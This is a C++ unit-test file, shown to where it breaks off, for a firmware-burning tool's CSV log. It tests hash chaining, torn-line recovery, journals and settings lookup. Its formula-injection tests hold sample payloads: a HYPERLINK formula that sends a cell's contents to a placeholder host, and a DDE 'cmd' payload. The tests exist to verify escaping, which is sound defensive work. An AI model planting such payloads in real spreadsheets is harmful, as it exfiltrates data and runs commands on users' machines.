#include <gtest/gtest.h>

#include <algorithm>
#include <ctime>
#include <filesystem>
#include <functional>
#include <optional>
#include <thread>

#include "conversion/parameter_import.h"
#include "platform/file_system.h"
#include "platform/paths.h"
#include "platform/sha256.h"
#include "platform/system_identity.h"
#include "programming/settings.h"
#include "record/burnt_images.h"
#include "record/record_chain.h"
#include "record/record_days.h"
#include "record/record_file.h"
#include "record/record_format.h"
#include "record/record_journal.h"
#include "record/record_location.h"
#include "record/texts.h"
#include "tests/test_support.h"

#ifdef _WIN32
#include <windows.h>
#endif

namespace q73::record {
namespace {

BurnRecord Example(int number) {
  BurnRecord record;
  record.startTime = "2026-12-15T09:30:05+08:00";
  record.durationMs = 1200 + number;
  record.outcome = number % 2 == 0 ? "成功" : "失败";
  record.exitCode = number % 2 == 0 ? 0u : 1u;
  record.hexPath = "C:\\参数,\"第 " + std::to_string(number) + " 号\"\\dst.hex";
  record.sha256 = std::string(64, 'a');
  record.parameterFile = "D:\\Sonavia\\张三.txt";
  record.user = "技术员";
  record.computer = "LINE-3";
  record.toolPath = "C:\\Tools\\flashloader.exe";
  record.lastOutputLine = "done, \"ok\"";
  return record;
}

// A record as its line, with a made-up chain.
std::string Line(const BurnRecord& record) {
  return ChainedLine(RecordLineBody(record), std::string(64, 'c'));
}

// All of a record as its readers see it: forward, and backward from the end; without the
// chains, which the tests of the chain look at.
std::vector<BurnRecord> ReadAll(const std::string& path, size_t* skipped = nullptr) {
  RecordReader reader(path);
  std::vector<BurnRecord> records;
  while (std::optional<BurnRecord> record = reader.Next()) {
    records.push_back(std::move(*record));
    records.back().chain.clear();
    records.back().signature.clear();
  }
  std::vector<BurnRecord> backward;
  const BackwardRead read = ForEachRecordBackward(path, [&](const BurnRecord& record) {
    backward.insert(backward.begin(), record);
    backward.front().chain.clear();
    backward.front().signature.clear();
    return true;
  });
  EXPECT_EQ(backward, records) << "forward and backward differ";
  EXPECT_EQ(read.skipped, reader.skipped());
  if (skipped != nullptr) {
    *skipped = reader.skipped();
  }
  return records;
}

// A file's lines, each with its line end as written (the last one may have none).
std::vector<std::string> LinesOf(const std::string& text) {
  std::vector<std::string> lines;
  for (size_t start = 0; start < text.size();) {
    const size_t end = text.find('\n', start);
    const size_t next = end == std::string::npos ? text.size() : end + 1;
    lines.push_back(text.substr(start, next - start));
    start = next;
  }
  return lines;
}

void Append(const std::string& path, const BurnRecord& record) {
  const AppendResult appended = AppendBurnRecord(path, record);
  ASSERT_TRUE(appended.ok) << appended.error;
  EXPECT_FALSE(appended.pending);
}

TEST(BurnRecord, EveryRecordIsOnePhysicalLineThatReadsBackAsWritten) {
  BurnRecord record = Example(1);
  record.lastOutputLine = "two\r\nlines\rand\nmore, \"quoted\"";
  record.note = "30 秒后结束";
  record.toolSha256 = std::string(64, 'b');
  record.toolVersion = "2.1.0.7";
  record.serial = "SN\r\n123";
  record.gtin = "04012345678901";
  record.lot = "=LOT7";
  const std::string line = Line(record);
  EXPECT_EQ(line.find_first_of("\r\n"), line.size() - 2);
  BurnRecord read;
  ASSERT_EQ(ReadRecordLine(line.substr(0, line.size() - 2), read), LineKind::kRecord);
  record.lastOutputLine = "two  lines and more, \"quoted\"";  // Line ends became blanks.
  record.serial = "SN  123";
  record.chain = std::string(64, 'c');
  EXPECT_EQ(read, record);
  EXPECT_EQ(
      RecordHeader(),
      "\xEF\xBB\xBF开始时间,用时(毫秒),结果,退出码,HEX文件,SHA-256,参数文件,用户,计算机名,"
      "烧录工具,工具最后输出,备注,工具SHA-256,工具版本,设备序列号,GTIN,批号,尝试,签名,链\r\n");
}

TEST(BurnRecord, NoTextReachesASpreadsheetAsAFormula) {
  struct Case {
    std::string text;
    std::string stored;  // The field as a spreadsheet reads it.
    std::string read;    // As our readers give it back.
  };
  const Case cases[] = {
      {R"(=HYPERLINK("http://example.invalid/?"&A1,"details"))",
       R"('=HYPERLINK("http://example.invalid/?"&A1,"details"))",
       R"(=HYPERLINK("http://example.invalid/?"&A1,"details"))"},
      {"+1", "'+1", "+1"},
      {"-2", "'-2", "-2"},
      {"@SUM(A1)", "'@SUM(A1)", "@SUM(A1)"},
      {"\tcmd", "'\tcmd", "\tcmd"},
      {"\rcmd", " cmd", " cmd"},  // A line end becomes a blank, which starts no formula.
      {"'quoted", "''quoted", "'quoted"},
      {"plain", "plain", "plain"},
      {"a=b", "a=b", "a=b"},
  };
  for (const Case& c : cases) {
    BurnRecord record = Example(0);
    record.lastOutputLine = c.text;
    const std::string line = Line(record);
    const std::vector<std::string> fields = SplitCsvLine(line.substr(0, line.size() - 2)).value();
    EXPECT_EQ(fields[10], c.stored) << c.text;
    BurnRecord read;
    ASSERT_EQ(ReadRecordLine(line.substr(0, line.size() - 2), read), LineKind::kRecord);
    EXPECT_EQ(read.lastOutputLine, c.read) << c.text;
  }
  // The numeric columns are ours: plain numbers.
  BurnRecord record = Example(1);
  record.exitCode = 4294967295u;
  EXPECT_EQ(Line(record).find("2026-12-15T09:30:05+08:00,1201,失败,4294967295,"), 0u);
}

TEST(BurnRecord, AppendsWithAHeaderOnceAndReadsBack) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("records") + platform::kPathSeparator + "burns-x.csv";
  Append(path, Example(0));
  Append(path, Example(1));
  const std::string bytes = test::ReadBytes(path);
  EXPECT_EQ(bytes.substr(0, 3), "\xEF\xBB\xBF");
  EXPECT_EQ(bytes.find("开始时间", 3), 3u);
  EXPECT_EQ(bytes.find("开始时间", 4), std::string::npos);  // One header.
  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1)}));
  EXPECT_EQ(CountDay(path, "2026-12-15")->succeeded, 1);
  EXPECT_EQ(CountDay(path, "2026-12-15")->failed, 1);
  EXPECT_EQ(CountDay(path, "2026-12-16")->succeeded, 0);
  EXPECT_EQ(CountDay(folder.Path("none.csv"), "2026-12-15"), std::nullopt);
}

// Half a line that an older version ended and wrote on after (a full disk or a power cut
// then), then more burns: the half line is skipped, and nothing after it is lost.
TEST(BurnRecord, ATornLineLosesNothingAfterIt) {
  const std::string header = RecordHeader();
  const std::string good = Line(Example(0));
  struct Case {
    const char* what;
    std::string torn;
  };
  const Case cases[] = {
      {"ends inside a quoted field", good.substr(0, good.find("\"第") + 3)},
      {"no line end", good.substr(0, good.size() - 2)},
      {"a tail of NULs", std::string(300, '\0')},
  };
  for (const Case& c : cases) {
    test::ScratchFolder folder;
    const std::string path = folder.Path("burns-x.csv");
    test::WriteBytes(path, header + good + c.torn + "\r\n");
    for (int i = 1; i <= 5; ++i) {
      Append(path, Example(i));
    }
    size_t skipped = 0;
    const std::vector<BurnRecord> records = ReadAll(path, &skipped);
    ASSERT_GE(records.size(), 6u) << c.what;
    EXPECT_EQ(std::vector<BurnRecord>(records.end() - 5, records.end()),
              (std::vector<BurnRecord>{Example(1), Example(2), Example(3), Example(4), Example(5)}))
        << c.what;
    EXPECT_EQ(records.front(), Example(0)) << c.what;
    EXPECT_EQ(records.size() + skipped, 7u) << c.what;  // The torn line, and only it, skipped.
  }
}

TEST(BurnRecord, OldRecordsWithFewerColumnsStayReadable) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  test::WriteBytes(
      path,
      "\xEF\xBB\xBF开始时间,用时(毫秒),结果,退出码,HEX文件,SHA-256,参数文件,用户,计算机名,"
      "烧录工具,工具最后输出\r\n"
      "2021-03-01T08:00:00+08:00,900,成功,0,C:\\a.hex,abc,,tech,PC1,C:\\f.exe,ok\r\n"
      "2024-05-01T08:00:00+08:00,901,超时,,C:\\b.hex,abc,,tech,PC1,C:\\f.exe,,\r\n"
      "2024-05-01T08:00:00+08:00,31000,失败,3,C:\\b.hex,abc,,tech,PC1,C:\\f.exe,,"
      "30 秒后结束\r\n");
  Append(path, Example(0));
  const std::vector<BurnRecord> records = ReadAll(path);
  ASSERT_EQ(records.size(), 3u);
  EXPECT_EQ(records[0].outcome, "成功");
  EXPECT_EQ(records[0].lastOutputLine, "ok");
  EXPECT_EQ(records[0].note, "");
  EXPECT_EQ(records[1].outcome, "失败");  // The late end replaced its time-out line.
  EXPECT_EQ(records[1].exitCode, 3u);
  EXPECT_EQ(records[2], Example(0));
}

TEST(BurnRecord, TwoWritersAtOnceLoseNoLine) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  constexpr int kEach = 200;
  auto writer = [&](int first) {
    for (int i = 0; i < kEach; ++i) {
      const AppendResult appended = AppendBurnRecord(path, Example(first + i));
      EXPECT_TRUE(appended.ok) << appended.error;
    }
  };
  std::thread one(writer, 0);
  std::thread other(writer, 1000);
  one.join();
  other.join();
  const std::vector<BurnRecord> records = ReadAll(path);
  ASSERT_EQ(records.size(), 2u * kEach);
  std::vector<int> seen;
  for (const BurnRecord& record : records) {
    seen.push_back(static_cast<int>(record.durationMs - 1200));
    EXPECT_EQ(record, Example(seen.back()));  // Every line whole.
  }
  std::sort(seen.begin(), seen.end());
  for (int i = 0; i < kEach; ++i) {
    EXPECT_EQ(seen[i], i);
    EXPECT_EQ(seen[kEach + i], 1000 + i);
  }
}

// Every line is chained to the one before it, as it is appended; a change anywhere but at the
// end breaks the chain at the changed line or the one after a removed line, and a noted chain
// shows lines cut from the end.
TEST(RecordChain, ShowsAnyChangeAndWhere) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  std::vector<std::string> chains;
  for (int i = 0; i < 4; ++i) {
    const AppendResult appended = AppendBurnRecord(path, Example(i));
    ASSERT_TRUE(appended.ok) << appended.error;
    chains.push_back(appended.chain);
  }
  const std::string intact = test::ReadBytes(path);
  // The chain as defined: from 64 zeros, each the SHA-256 of the previous chain, LF, and the
  // line up to the comma before its chain.
  std::string previous(64, '0');
  for (int i = 0; i < 4; ++i) {
    const std::string written = LinesOf(intact)[static_cast<size_t>(i) + 1];
    const std::string body(*LineBody(written));
    EXPECT_EQ(UnsignedBody(body), RecordLineBody(Example(i)));
    EXPECT_EQ(chains[i], platform::Sha256OfBytes(previous + "\n" + body));
    previous = chains[i];
  }
  const ChainCheck whole = CheckRecordChain(path, chains[3]);
  EXPECT_TRUE(whole.intact()) << whole.why;
  EXPECT_EQ(whole.chained, 4u);
  EXPECT_TRUE(whole.headFound());
  EXPECT_EQ(ChainCheckText(whole), "4 行完好,最后一环 " + chains[3]);

  // Line 1 is the header; the records are lines 2 to 5.
  const std::vector<std::string> lines = LinesOf(intact);
  auto joined = [&](std::vector<std::string> kept) {
    std::string text;
    for (const std::string& line : kept) {
      text += line;
    }
    return text;
  };
  std::string changed = lines[2];
  changed.replace(changed.find("1201"), 4, "1209");
  const BurnRecord older = Example(9);
  std::string olderLine = RecordLineBody(older);
  olderLine = olderLine.substr(0, olderLine.find(",,,,") + 1) + "\r\n";  // 14 columns, no chain.
  struct Case {
    const char* what;
    std::string text;
    std::string head;
    size_t brokenLine;              // 0: intact.
    std::optional<bool> headFound;  // Only when a head is given.
  };
  const Case cases[] = {
      {"a field changed", joined({lines[0], lines[1], changed, lines[3], lines[4]}), "", 3, {}},
      {"a line removed", joined({lines[0], lines[1], lines[3], lines[4]}), "", 3, {}},
      {"two lines swapped", joined({lines[0], lines[2], lines[1], lines[3], lines[4]}), "", 2, {}},
      {"a line of an older form put in",
       joined({lines[0], lines[1], olderLine, lines[2], lines[3], lines[4]}),
       "",
       3,
       {}},
      {"the last line cut, nothing noted",
       joined({lines[0], lines[1], lines[2], lines[3]}),
       "",
       0,
       {}},
      {"the last line cut, its chain noted", joined({lines[0], lines[1], lines[2], lines[3]}),
       chains[3], 0, false},
      {"a line torn by an older version, then more",
       joined({lines[0], lines[1], "2026-12-15T0\r\n", lines[2], lines[3], lines[4]}),
       "",
       3,
       {}},
  };
  for (const Case& c : cases) {
    test::WriteBytes(path, c.text);
    const ChainCheck check = CheckRecordChain(path, c.head);
    EXPECT_EQ(check.brokenLine, c.brokenLine) << c.what << ": " << check.why;
    ASSERT_EQ(c.head.empty(), !c.headFound.has_value()) << c.what;
    if (c.headFound) {
      EXPECT_EQ(check.headFound(), *c.headFound) << c.what;
    }
  }
  // A record begun before the chain: its old lines, under its old header, are not broken, only
  // not chained.
  const std::string olderHeader = RecordHeader().substr(0, RecordHeader().find(",工具SHA-256"));
  test::WriteBytes(path, olderHeader + "\r\n" + olderLine + olderLine);
  Append(path, Example(5));
  const ChainCheck begun = CheckRecordChain(path, "");
  EXPECT_TRUE(begun.intact()) << begun.why;
  EXPECT_EQ(begun.unchained, 2u);
  EXPECT_EQ(begun.chained, 1u);
}

// Anything that is not a whole line with a chain breaks the record where it is; only a record
// begun by an older version, under that version's header, may start with lines without one.
TEST(RecordChain, OnlyWholeChainedLinesPass) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  for (int i = 0; i < 3; ++i) {
    Append(path, Example(i));
  }
  const std::vector<std::string> lines = LinesOf(test::ReadBytes(path));
  auto joined = [](std::vector<std::string> kept) {
    std::string text;
    for (const std::string& line : kept) {
      text += line;
    }
    return text;
  };
  std::string madeUp = RecordLineBody(Example(6));  // 14 columns, 成功, no chain.
  madeUp = madeUp.substr(0, madeUp.find(",,,,") + 1) + "\r\n";
  std::string noTime = lines[3];
  noTime.replace(0, 25, std::string(25, '#'));
  const std::string olderHeader =
      RecordHeader().substr(3, RecordHeader().find(",工具SHA-256") - 3) + "\r\n";
  const std::string olderLine =
      "2021-03-01T08:00:00+08:00,900,成功,0,C:\\a.hex,abc,,tech,PC1,C:\\f.exe,ok,,,\r\n";
  // A line of the version before 尝试, which chained its first line from the chain's start.
  std::string olderBody = RecordLineBody(Example(8));
  olderBody.resize(olderBody.rfind(','));
  const std::string olderChained = ChainedLine(olderBody, ChainAfter(kChainStart, olderBody));
  // A record begun by an older version and carried on by this one.
  test::WriteBytes(path, "\xEF\xBB\xBF" + olderHeader + olderLine + olderLine);
  Append(path, Example(7));
  const std::vector<std::string> renewed = LinesOf(test::ReadBytes(path));
  struct Case {
    const char* what;
    std::string text;
    size_t brokenLine;  // 0: it passes.
    std::string_view why;
    size_t unchained = 0;
  };
  const Case cases[] = {
      {"as written", joined(lines), 0, ""},
      {"a junk line put in", joined({lines[0], lines[1], "1 行读不出\r\n", lines[2], lines[3]}), 3,
       kLineUnreadable},
      {"a made-up line of an older form before the first chained line",
       joined({lines[0], madeUp, lines[1], lines[2], lines[3]}), 2, kChainMissingUnderNewHeader},
      {"the last line's time destroyed", joined({lines[0], lines[1], lines[2], noTime}), 4,
       kLineUnreadable},
      {"a blank line", joined({lines[0], lines[1], "\r\n", lines[2], lines[3]}), 3, kBlankLine},
      {"a header further down", joined({lines[0], lines[1], lines[0], lines[2], lines[3]}), 3,
       kHeaderOutOfPlace},
      {"the last line without its end",
       joined({lines[0], lines[1], lines[2], lines[3].substr(0, lines[3].size() - 2)}), 4,
       kLineNotEnded},
      {"no header", joined({lines[1], lines[2], lines[3]}), 1, kNoHeader},
      {"begun by an older version, its header renewed", joined(renewed), 0, "", 2},
      {"begun by an older version, never renewed, carried on by one with the chain",
       olderHeader + olderLine + olderChained, 0, "", 1},
      {"an older header and lines put in before the first line of a record begun by this version",
       joined({lines[0], olderHeader, olderLine, lines[1], lines[2], lines[3]}), 4,
       kOlderHeaderInserted, 1},
      {"an older line after the chained ones", joined(renewed) + olderLine, 6,
       kChainMissingAfterChained, 2},
  };
  for (const Case& c : cases) {
    test::WriteBytes(path, c.text);
    const ChainCheck check = CheckRecordChain(path, "");
    EXPECT_EQ(check.brokenLine, c.brokenLine) << c.what << ": " << check.why;
    EXPECT_EQ(check.why, c.why) << c.what;
    EXPECT_EQ(check.unchained, c.unchained) << c.what;
  }
}

// A record begun by an older version gets the new header once, whole, and keeps every line.
TEST(BurnRecord, AnOlderHeaderIsRenewedOnceAndNothingIsLost) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  const std::string oldHeader =
      "\xEF\xBB\xBF开始时间,用时(毫秒),结果,退出码,HEX文件,SHA-256,参数文件,用户,计算机名,"
      "烧录工具,工具最后输出,备注\r\n";
  const std::string oldLine =
      "2021-03-01T08:00:00+08:00,900,成功,0,C:\\a.hex,abc,,tech,PC1,C:\\f.exe,ok,\r\n";
  test::WriteBytes(path, oldHeader + oldLine);
  Append(path, Example(0));
  Append(path, Example(1));
  // The new header, then the older one, which tells what wrote the lines after it.
  const std::string bytes = test::ReadBytes(path);
  EXPECT_EQ(bytes.substr(0, RecordHeader().size() + oldHeader.size() - 3 + oldLine.size()),
            RecordHeader() + oldHeader.substr(3) + oldLine);
  EXPECT_EQ(bytes.find("开始时间", RecordHeader().size() + 1), std::string::npos);  // Once.
  const std::vector<BurnRecord> records = ReadAll(path);
  ASSERT_EQ(records.size(), 3u);
  EXPECT_EQ(records[0].lastOutputLine, "ok");
  EXPECT_EQ(records[2], Example(1));
  EXPECT_TRUE(CheckRecordChain(path, "").intact());
}

// Lines that waited beside the record go in once and in order, whatever stopped a move half-way.
TEST(BurnRecord, WaitingLinesGoInOnceAndInOrder) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  Append(path, Example(0));
  Append(path, Example(1));
  // A move stopped after the lines set aside had partly gone in: Example(1) is in already.
  test::WriteBytes(AsidePath(path), RecordHeader() + ChainedLine(RecordLineBody(Example(1)), "") +
                                        ChainedLine(RecordLineBody(Example(2)), ""));
  Append(path, Example(3));
  EXPECT_FALSE(test::Exists(AsidePath(path)));
  EXPECT_EQ(ReadAll(path),
            (std::vector<BurnRecord>{Example(0), Example(1), Example(2), Example(3)}));
  EXPECT_TRUE(CheckRecordChain(path, "").intact());

  // Waiting lines that cannot be set aside keep their place, and later lines wait behind them.
  test::WriteBytes(PendingPath(path), RecordHeader() + ChainedLine(RecordLineBody(Example(4)), ""));
  std::filesystem::create_directory(test::FsPath(AsidePath(path)));
  const AppendResult behind = AppendBurnRecord(path, Example(5));
  EXPECT_TRUE(behind.ok && behind.pending) << behind.error;
  std::filesystem::remove(test::FsPath(AsidePath(path)));
  Append(path, Example(6));
  EXPECT_FALSE(test::Exists(PendingPath(path)));
  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1), Example(2), Example(3),
                                                    Example(4), Example(5), Example(6)}));
  EXPECT_TRUE(CheckRecordChain(path, "").intact());
}

// An attempt is in its journal before the tool starts; whatever ends its program, the next
// start puts in what it meant to record, each line once, and 未结束 when its end never came.
TEST(AttemptJournal, NoAttemptGoesWithoutALine) {
  BurnRecord start = Example(0);
  start.computer = platform::ComputerName();  // A journal names the computer that wrote it.
  start.outcome = "未结束";
  start.exitCode.reset();
  start.durationMs = 0;
  BurnRecord timedOut = Example(0);
  timedOut.computer = start.computer;
  timedOut.outcome = "超时";
  timedOut.exitCode.reset();
  BurnRecord ended = Example(0);
  ended.computer = start.computer;
  ended.note = "30 秒后结束";
  struct Case {
    const char* what;
    std::vector<BurnRecord> expected;   // Lines meant for the record, noted in the journal.
    std::vector<BurnRecord> alreadyIn;  // Of those, what reached the record before the end.
    std::vector<std::string> outcomes;  // The record's lines afterwards.
    std::string attemptReadsAs;         // The attempt's outcome as the readers count it.
  };
  const Case cases[] = {
      {"killed before the tool ended", {}, {}, {"未结束"}, "未结束"},
      {"killed after the time-out line", {timedOut}, {timedOut}, {"超时", "未结束"}, "未结束"},
      {"ended before its time-out line went in", {timedOut}, {}, {"超时", "未结束"}, "未结束"},
      {"ended before its end went in", {ended}, {}, {"成功"}, "成功"},
      {"ended after its end went in", {ended}, {ended}, {"成功"}, "成功"},
  };
  for (const Case& c : cases) {
    test::ScratchFolder folder;
    const std::string path = folder.Path("burns-x.csv");
    {
      AttemptJournal journal = AttemptJournal::Begin(path, start);
      ASSERT_TRUE(journal.ok()) << journal.error();
      for (const BurnRecord& line : c.expected) {
        ASSERT_TRUE(journal.Expect(line));
      }
      for (const BurnRecord& line : c.alreadyIn) {
        Append(path, line);
      }
      // While its program runs, nobody else takes its journal for left behind.
      EXPECT_TRUE(RecoverUnfinishedAttempts(path).recovered.empty()) << c.what;
      const std::vector<BurnRecord> live = JournalledAttempts(path, false);
      ASSERT_EQ(live.size(), 1u) << c.what;
      EXPECT_EQ(live[0].outcome, "未结束") << c.what;
      EXPECT_NE(live[0].note.find("烧录正在进行"), std::string::npos) << c.what;
      journal.Leave();  // As a killed program leaves it.
    }
    const Recovery recovery = RecoverUnfinishedAttempts(path);
    EXPECT_EQ(recovery.error, "") << c.what;
    ASSERT_EQ(recovery.recovered.size(), 1u) << c.what;
    EXPECT_EQ(recovery.recovered[0].outcome, c.attemptReadsAs) << c.what;
    EXPECT_TRUE(RecoverUnfinishedAttempts(path).recovered.empty()) << c.what;  // Once.
    EXPECT_TRUE(JournalledAttempts(path, false).empty()) << c.what;
    std::vector<std::string> outcomes;
    const std::vector<std::string> lines = LinesOf(test::ReadBytes(path));
    for (size_t i = 1; i < lines.size(); ++i) {  // After the header.
      BurnRecord record;
      if (ReadRecordLine(lines[i].substr(0, lines[i].find('\n')), record) == LineKind::kRecord) {
        outcomes.push_back(record.outcome);
      }
    }
    EXPECT_EQ(outcomes, c.outcomes) << c.what;
    const std::vector<BurnRecord> attempts = ReadAll(path);
    ASSERT_EQ(attempts.size(), 1u) << c.what;
    EXPECT_EQ(attempts[0].outcome, c.attemptReadsAs) << c.what;
    if (c.attemptReadsAs == "未结束") {
      EXPECT_NE(attempts[0].note.find("设备里可能只写入了文件的一部分"), std::string::npos);
    }
    EXPECT_TRUE(CheckRecordChain(path, "").intact()) << c.what;
  }
}

#ifdef _WIN32
// As a spreadsheet program holds a file it shows: others may read it, nobody may write.
TEST(BurnRecord, ALineForARecordThatAnotherProgramHoldsWaitsBesideItAndGoesInLater) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  Append(path, Example(0));
  HANDLE held = CreateFileW(test::FsPath(path).c_str(), GENERIC_READ, FILE_SHARE_READ, nullptr,
                            OPEN_EXISTING, 0, nullptr);
  ASSERT_NE(held, INVALID_HANDLE_VALUE);
  for (int i = 1; i <= 2; ++i) {
    const AppendResult appended = AppendBurnRecord(path, Example(i));
    EXPECT_TRUE(appended.ok && appended.pending) << appended.error;
  }
  EXPECT_TRUE(test::Exists(PendingPath(path)));
  // Its readers count the waiting lines too.
  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1), Example(2)}));
  std::string error;
  const std::optional<std::string> copy = CopyRecordForViewing(path, error);
  ASSERT_TRUE(copy) << error;
  EXPECT_EQ(ReadAll(*copy), (std::vector<BurnRecord>{Example(0), Example(1), Example(2)}));
  std::filesystem::remove(test::FsPath(*copy));
  CloseHandle(held);

  Append(path, Example(3));
  EXPECT_FALSE(test::Exists(PendingPath(path)));
  EXPECT_EQ(ReadAll(path),
            (std::vector<BurnRecord>{Example(0), Example(1), Example(2), Example(3)}));
  const std::string bytes = test::ReadBytes(path);
  EXPECT_EQ(bytes.find("开始时间", 4), std::string::npos);  // One header still.
}
#endif

// The copy that opens in the spreadsheet is written field by field as the record's writer
// writes, whatever the shared record holds: a line that another hand wrote into it without the
// guard reaches the spreadsheet with every text field guarded, and reads back the same; a line
// that is no record stays, as one guarded field.
TEST(BurnRecord, TheCopyForTheSpreadsheetGuardsEveryField) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  Append(path, Example(0));
  BurnRecord planted = Example(2);
  planted.serial = R"(=HYPERLINK("http://example.invalid/?"&A1,"SN"))";
  planted.note = "+cmd";
  planted.user = "@SUM(A1)";
  planted.hexPath = "-2";
  // As a line put into the file by hand: its text fields as they are, quoted only for CSV.
  std::string raw;
  for (const RecordColumn& column : RecordColumns()) {
    std::string field = column.get(planted);
    const bool quoted = field.find_first_of(",\"") != std::string::npos;
    size_t at = 0;
    while ((at = field.find('"', at)) != std::string::npos) {
      field.insert(at, 1, '"');
      at += 2;
    }
    if (!raw.empty())
      raw += ',';
    if (quoted) {
      raw += '"';
      raw += field;
      raw += '"';
    } else {
      raw += field;
    }
  }
  const std::string notARecord = "=cmd|' /C calc'!A0";
  test::WriteBytes(path, test::ReadBytes(path) + raw + "\r\n" + notARecord + "\r\n");
  ASSERT_NE(test::ReadBytes(path).find(",\"=HYPERLINK("), std::string::npos);

  std::string error;
  const std::optional<std::string> copy = CopyRecordForViewing(path, error);
  ASSERT_TRUE(copy) << error;
  const std::string bytes = test::ReadBytes(*copy);
  std::filesystem::remove(test::FsPath(*copy));
  const std::vector<std::string> lines = LinesOf(bytes);
  ASSERT_EQ(lines.size(), 4u) << bytes;
  EXPECT_EQ(lines[0], RecordHeader());
  for (size_t i = 1; i < lines.size(); ++i) {
    const std::vector<std::string> fields =
        SplitCsvLine(std::string_view(lines[i]).substr(0, lines[i].size() - 2)).value();
    for (const std::string& field : fields) {
      EXPECT_TRUE(field.empty() || std::string_view("=+-@\t").find(field[0]) == std::string::npos)
          << "line " << i << ": " << field;
    }
  }
  EXPECT_EQ(lines[3], "'" + notARecord + "\r\n");
  BurnRecord read;
  ASSERT_EQ(ReadRecordLine(std::string_view(lines[2]).substr(0, lines[2].size() - 2), read),
            LineKind::kRecord);
  read.chain.clear();
  EXPECT_EQ(read, planted);
}

TEST(RecordLocation, TheSettingsFileAsPeopleSaveIt) {
  test::ScratchFolder folder;
  const std::string program = folder.Path("program") + platform::kPathSeparator;
  std::filesystem::create_directories(test::FsPath(program));
  const std::string shared = folder.Path("shared") + platform::kPathSeparator;
  test::WriteBytes(folder.Path("blocker"), "a file where a folder would be");
  struct Case {
    const char* what;
    std::string bytes;
    std::string folder;
    bool problem;
  };
  const std::string sharedPath = folder.Path("shared");
  std::u16string utf16 = u"\uFEFFrecord_folder=";
  for (const char c : sharedPath) {
    utf16.push_back(static_cast<char16_t>(static_cast<unsigned char>(c)));
  }
  std::string utf16Bytes;
  for (const char16_t unit : utf16) {
    utf16Bytes.push_back(static_cast<char>(unit & 0xFF));
    utf16Bytes.push_back(static_cast<char>(unit >> 8));
  }
  const std::string userFolder = conversion::UserDataFolder().value_or("");
  const Case cases[] = {
      {"UTF-8", "record_folder=" + sharedPath + "\n", shared, false},
      {"UTF-8 with a byte-order mark and CR LF",
       "\xEF\xBB\xBF# comment\r\nrecord_folder=" + sharedPath + "\r\n", shared, false},
      {"UTF-16 with a byte-order mark (paths here are ASCII)", utf16Bytes, shared, false},
      {"blanks and quotes", "  record_folder  =  \"" + sharedPath + "\"  \r\n", shared, false},
      {"relative: to the program's folder", "[records]\nrecord_folder=records\n",
       program + "records" + platform::kPathSeparator, false},
      {"a folder that cannot be made",
       "record_folder=" + folder.Path("blocker") + platform::kPathSeparator + "x\n",
       FallbackFolder(), true},
      {"no setting", "; nothing here\n", userFolder, false},
  };
  for (const Case& c : cases) {
    test::WriteBytes(program + "Q73_Fit.ini", c.bytes);
    const RecordLocation location = programming::LocateRecord(program);
    EXPECT_EQ(location.folder, c.folder) << c.what;
    EXPECT_EQ(!location.problem.empty(), c.problem) << c.what << ": " << location.problem;
    const std::string line = RecordLocationLine(location);
    EXPECT_EQ(line.rfind("烧录记录:" + location.recordPath(), 0), 0u) << line;
    if (c.problem) {
      EXPECT_NE(line.find("Q73_Fit.ini 中的 record_folder 不能使用:"), std::string::npos) << line;
      EXPECT_NE(line.find("记录改写在用户的数据文件夹里"), std::string::npos) << line;
    }
  }
}

// A settings file that cannot be read whole and exactly is named at start-up with why, and none
// of its values is used: the record goes into the user's data folder.
TEST(RecordLocation, ASettingsFileThatCannotBeReadIsNamedAndNotUsed) {
  test::ScratchFolder folder;
  const std::string program = folder.Path("program") + platform::kPathSeparator;
  std::filesystem::create_directories(test::FsPath(program));
  const std::string ini = program + "Q73_Fit.ini";
  const std::string setting = "record_folder=" + folder.Path("shared") + "\n";
  struct Case {
    const char* what;
    std::function<void()> arrange;
    std::string why;
  };
  const Case cases[] = {
      {"bytes no code page reads", [&] { test::WriteBytes(ini, setting + "\xFF\xFE\xFD\n"); },
       "不是 UTF-8、UTF-16 或本机 ANSI 编码的文本"},
      {"UTF-16 of an odd length", [&] { test::WriteBytes(ini, std::string("\xFF\xFEr\0e", 5)); },
       "不是 UTF-8、UTF-16 或本机 ANSI 编码的文本"},
      {"larger than any settings file",
       [&] { test::WriteBytes(ini, setting + std::string(1024 * 1024, '#')); }, "文件超过 1 MB"},
      {"a folder of that name", [&] { std::filesystem::create_directory(test::FsPath(ini)); },
       "读不出:"},
  };
  for (const Case& c : cases) {
    std::filesystem::remove_all(test::FsPath(ini));
    c.arrange();
    const RecordLocation location = programming::LocateRecord(program);
    EXPECT_EQ(location.folder, FallbackFolder()) << c.what;
    const std::string line = RecordLocationLine(location);
    EXPECT_NE(line.find("(Q73_Fit.ini 不能使用:" + c.why), std::string::npos)
        << c.what << ": " << line;
    EXPECT_TRUE(line.ends_with(",记录改写在用户的数据文件夹里,记录文件夹能写入后会移进去)"))
        << line;
  }
}

// A line torn between its CR and its LF, then ended: it reads back without a CR in its last
// field, and the next line is whole.
TEST(BurnRecord, ALineTornBetweenCrAndLfReadsBackWhole) {
  test::ScratchFolder folder;
  const std::string path = folder.Path("burns-x.csv");
  Append(path, Example(0));
  std::string bytes = test::ReadBytes(path);
  bytes.pop_back();  // The LF of the last line.
  test::WriteBytes(path, bytes);
  Append(path, Example(1));
  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1)}));
  EXPECT_EQ(test::ReadBytes(path).find("\r\r"), std::string::npos);
  EXPECT_TRUE(CheckRecordChain(path, "").intact());
}

// A kept image is trusted by its bytes, not by its name.
TEST(BurntImages, AnImageWhoseBytesAreNotItsNameIsRefused) {
  test::ScratchFolder folder;
  const std::string records = folder.Path("records") + platform::kPathSeparator;
